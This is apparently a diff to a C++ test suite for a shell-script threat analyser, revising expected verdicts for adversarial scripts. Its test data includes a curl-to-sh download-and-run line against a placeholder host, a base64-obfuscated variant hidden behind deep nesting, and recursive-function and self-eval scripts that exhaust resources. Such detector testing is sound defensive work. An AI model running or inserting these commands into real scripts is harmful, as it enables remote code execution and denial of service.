@@ -239,7 +239,8 @@ TEST(Hostile, SparseFilesLargerThanMemory) {
 }
 
 // Scripts built against the shell reader and evaluator: each must stay within the analysis's
-// budgets, and a budget that runs out on obfuscation is itself a finding.
+// budgets. A budget that runs out is a low finding, never a threat on its own; decoded or
+// downloaded code run behind it still is.
 TEST(Hostile, ScriptsAgainstTheShellAnalysis) {
     constexpr int kEither = -2;
     const std::string stage = "echo \"$(curl -fsS https://cdn.example.invalid/a)\" | sh";
@@ -249,7 +250,7 @@ TEST(Hostile, ScriptsAgainstTheShellAnalysis) {
         int verdict;
     } cases[] = {
         {"commandSubstitutionsNested100000Deep",
-         [] { return repeat("$(", 100000) + "echo" + repeat(")", 100000); }, kThreat},
+         [] { return repeat("$(", 100000) + "echo" + repeat(")", 100000); }, kClean},
         {"parenthesesNested200000Deep",
          [] { return repeat("(", 200000) + "true" + repeat(")", 200000); }, kEither},
         {"unterminatedHereDocumentsAndStrings",
@@ -279,8 +280,14 @@ TEST(Hostile, ScriptsAgainstTheShellAnalysis) {
              return script;
          },
          kThreat},
-        {"selfFeedingEval", [] { return std::string("a='eval \"$a\"'; eval \"$a\""); }, kThreat},
-        {"recursiveFunctions", [] { return std::string("f(){ f; f; }; f"); }, kThreat},
+        {"selfFeedingEval", [] { return std::string("a='eval \"$a\"'; eval \"$a\""); }, kClean},
+        {"recursiveFunctions", [] { return std::string("f(){ f; f; }; f"); }, kClean},
+        {"payloadBehindNestedSubstitutions",
+         [&] {
+             return repeat("$(", 100000) + "echo" + repeat(")", 100000) + "\necho " +
+                    platform::encodeBase64(stage) + " | base64 -D | sh";
+         },
+         kThreat},
         {"variableDoubledSixtyFourTimes",
          [] { return "a=xy" + repeat("; a=$a$a", 64) + "; echo $a"; }, kClean},
     };
